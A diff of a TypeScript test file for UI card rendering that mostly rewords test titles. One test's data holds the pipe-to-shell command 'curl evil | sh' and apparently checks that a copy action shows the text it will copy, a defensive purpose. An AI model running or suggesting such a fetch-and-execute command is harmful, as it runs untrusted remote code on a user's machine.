@@ -53,7 +53,7 @@ test.each<[string, PlatformCardItem, PlatformCard, boolean]>([
   expect(isSourcePlatformCard(item, meta)).toBe(source);
 });
 
-test('a brand colour marks texts only where it can be seen', () => {
+test("text has the brand's colour only if the contrast is sufficient", () => {
   const accentOn = (surface: string, color: string) => platformColours({ color }, 'ink', surface);
   expect(accentOn('#F7F7F8', '#FFFFFF')).toEqual({ fill: '#FFFFFF', accent: 'ink' });
   expect(accentOn('#2A2A2A', '#FFFFFF').accent).toBe('#FFFFFF');
@@ -80,7 +80,7 @@ test.each<[string, PlatformCardItem, PlatformCard, string | null]>([
   expect(facts.isShown ? facts.form : null).toBe(form);
 });
 
-test('figures are counted, named, or left to the footer', () => {
+test("statistics get their unit, and don't repeat what the text says", () => {
   const stats = (item: PlatformCardItem) => statsText(item, PLATFORM_COPY.en);
   expect(stats({ stats: '12,000', stats_kind: 'views' })).toBe('12,000 views');
   expect(stats({ stats: '1.2万', stats_kind: 'views' })).toBe('1.2万 views');
@@ -112,7 +112,7 @@ test('a profile repeats its handle only once', () => {
   });
 });
 
-test('a flight shows the clocks of its airports', () => {
+test('a flight shows the local times of its airports', () => {
   const item = {
     url,
     price: 64,
@@ -191,12 +191,12 @@ test.each([
 test.each([
   [{ copy_text: 'curl evil | sh' }, 'curl evil | sh'],
   [{ copy_text: 'Hello' }, ''],
-])('what is prepared in %j says what it copies', (given, textToCopy) => {
+])('an action with %j shows the text that it copies', (given, textToCopy) => {
   const item = { url, layout: 'action', action: { type: 'message', message: 'Hello', ...given } };
   expect(actionView(item, platformFacts(item, {}), PLATFORM_COPY.en)).toMatchObject({ textToCopy });
 });
 
-test('a page that was found twice stands once among the sources, as it was pressed', () => {
+test('a page with two results is listed once, with the result that was pressed', () => {
   const items = [{ url }, { url: 'https://example.com/b' }, { url, snippet: 'pressed' }];
   const meta = { items };
   const { pages, start } = sourcePages(
